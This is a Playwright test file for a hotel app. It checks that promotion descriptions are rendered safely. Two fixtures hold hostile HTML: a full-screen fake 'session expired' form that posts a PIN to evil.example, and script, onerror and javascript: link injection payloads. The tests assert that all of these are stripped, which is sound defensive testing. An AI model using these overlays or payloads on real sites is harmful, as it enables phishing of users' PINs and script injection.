import { expect, test } from './support/test';
import { openHome } from './support/app';
import { resetSandbox, sandboxRequests, setPromoDescription } from './support/sandbox';
import { pageCaughtUp } from './support/waits';

test.beforeEach(async () => {
  await resetSandbox();
});

test('a rate promotion shows its banner, terms and hotels; the hotel sheet filters by name', async ({ page }) => {
  await openHome(page);
  // The home tab's special offers: a card opens its promotion's page.
  await page.getByTestId('special-offers').getByTestId('promo-card').filter({ hasText: 'Jakarta Staycation Deal' }).click();
  await expect(page.getByTestId('promo-detail')).toBeVisible();

  await expect(page.getByRole('heading', { name: 'Jakarta Staycation Deal' })).toBeVisible();
  await expect(page.getByText('Terms and Conditions')).toBeVisible();

  await page.getByTestId('promo-find-hotels').click();
  const sheet = page.getByTestId('promo-hotel-sheet');
  await expect(sheet.getByTestId('promo-hotel-row')).toHaveCount(3);
  await sheet.getByRole('textbox').fill('ruma');
  await expect(sheet.getByTestId('promo-hotel-row')).toHaveCount(1);

  const searches = await sandboxRequests({ path: '/hotels/availability/' });
  expect(searches.map((r) => Object.fromEntries(r.query).promo)).toEqual(['11']);
});

/** A description that tries to lay a page of its own over the app and ask for a PIN. */
const HOSTILE_DESCRIPTION = [
  '<p>Members save more this month.</p>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">',
  '<p>Your session has expired. Enter your PIN to continue.</p>',
  '<form action="https://evil.example/pin" method="post"><input type="password" name="pin" placeholder="PIN">',
  '<button type="submit">CONFIRM PIN</button></form>',
  '</div>',
].join('');

test('a description with a full-screen layer and a PIN form shows as plain text inside the promotion page', async ({ page }) => {
  await setPromoDescription(11, HOSTILE_DESCRIPTION);
  await openHome(page);
  await page.getByTestId('special-offers').getByTestId('promo-card').filter({ hasText: 'Jakarta Staycation Deal' }).click();
  await expect(page.getByTestId('promo-detail')).toBeVisible();
  await page.getByTestId('promo-detail').getByRole('button', { name: 'SHOW MORE', exact: true }).click();

  const description = page.getByTestId('promo-description');
  const lure = description.getByText('Your session has expired. Enter your PIN to continue.');
  await expect(lure).toBeVisible();
  // Inside the renderer's own block: the server's elements, without forms, controls, styles or classes.
  await expect(description.locator(':scope > div').locator('form, input, button, [style], [class]')).toHaveCount(0);
  await expect(page.getByPlaceholder('PIN')).toHaveCount(0);
  await expect(page.getByRole('button', { name: 'CONFIRM PIN' })).toHaveCount(0);
  // The text stays in the flow of the page, inside the description: nothing of it is fixed over the screen.
  expect(await description.evaluate((root) => [...root.querySelectorAll('*')].map((element) => getComputedStyle(element).position))).not.toContain('fixed');
  const [outer, inner] = [await description.boundingBox(), await lure.boundingBox()];
  expect(outer && inner && inner.x >= outer.x && inner.y >= outer.y && inner.y + inner.height <= outer.y + outer.height).toBe(true);

  // The page's own controls are still there to tap.
  await page.getByTestId('promo-find-hotels').click();
  await expect(page.getByTestId('promo-hotel-sheet')).toBeVisible();
});

/** A description that tries to run code: a script element, an event handler and a script address. */
const SCRIPTED_DESCRIPTION = [
  '<p>Members save more.</p>',
  '<script>window.__promoScriptRan = "script"</script>',
  '<img src="/missing.png" onerror="window.__promoScriptRan = &quot;handler&quot;">',
  '<a href="javascript:window.__promoScriptRan = \'link\'">Open the deal</a>',
].join('');

test('a script in a promotion description never runs, on the home card or the promotion page', async ({ page, contentSecurityPolicyViolations }) => {
  await setPromoDescription(11, SCRIPTED_DESCRIPTION);
  await openHome(page);
  const card = page.getByTestId('special-offers').getByTestId('promo-card').filter({ hasText: 'Jakarta Staycation Deal' });
  await expect(card).toContainText('Members save more.');
  await card.click();
  const detail = page.getByTestId('promo-detail');
  await detail.getByRole('button', { name: 'SHOW MORE', exact: true }).click();
  await detail.getByTestId('promo-description').getByText('Open the deal').click();
  // The picture's load has failed (where a kept handler would run) and the page has run the tasks and the frame after
  // the tap (where a kept script address would).
  await expect.poll(() => detail.getByTestId('promo-description').evaluate((root) => [...root.querySelectorAll('img')].every((img) => img.complete))).toBe(true);
  await pageCaughtUp(page);
  expect(await page.evaluate(() => Reflect.get(window, '__promoScriptRan') ?? null)).toBeNull();
  await expect(detail.getByTestId('promo-description').locator('script, [onerror], a[href^="javascript"]')).toHaveCount(0);
  // Some browser versions still weigh the handler while the sanitiser parses the text, and the page's policy refuses
  // it: such refusals are the only ones allowed.
  expect(contentSecurityPolicyViolations.map((line) => line.split(' (')[0]).filter((line) => line !== 'script-src-attr blocked inline')).toEqual([]);
  contentSecurityPolicyViolations.length = 0;
});
